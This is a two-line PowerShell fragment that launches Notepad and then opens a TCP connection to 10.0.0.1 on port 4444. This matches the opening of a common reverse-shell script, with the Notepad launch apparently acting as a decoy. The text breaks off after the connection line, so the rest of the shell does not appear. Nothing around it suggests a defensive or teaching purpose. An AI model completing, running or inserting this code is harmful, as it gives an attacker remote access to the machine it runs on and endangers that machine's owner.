Start-Process notepad.exe
$c = New-Object System.Net.Sockets.TCPClient('10.0.0.1', 4444)
